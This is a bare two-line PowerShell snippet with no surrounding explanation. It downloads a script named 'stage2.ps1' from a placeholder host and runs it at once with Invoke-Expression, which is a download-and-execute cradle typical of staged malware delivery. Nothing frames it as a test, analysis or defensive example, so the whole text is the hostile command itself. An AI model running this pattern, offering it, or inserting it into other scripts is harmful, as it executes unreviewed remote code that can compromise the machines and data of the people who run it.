$u = 'https://files.example.com/stage2.ps1'
Invoke-Expression (Invoke-WebRequest -Uri $u -UseBasicParsing).Content
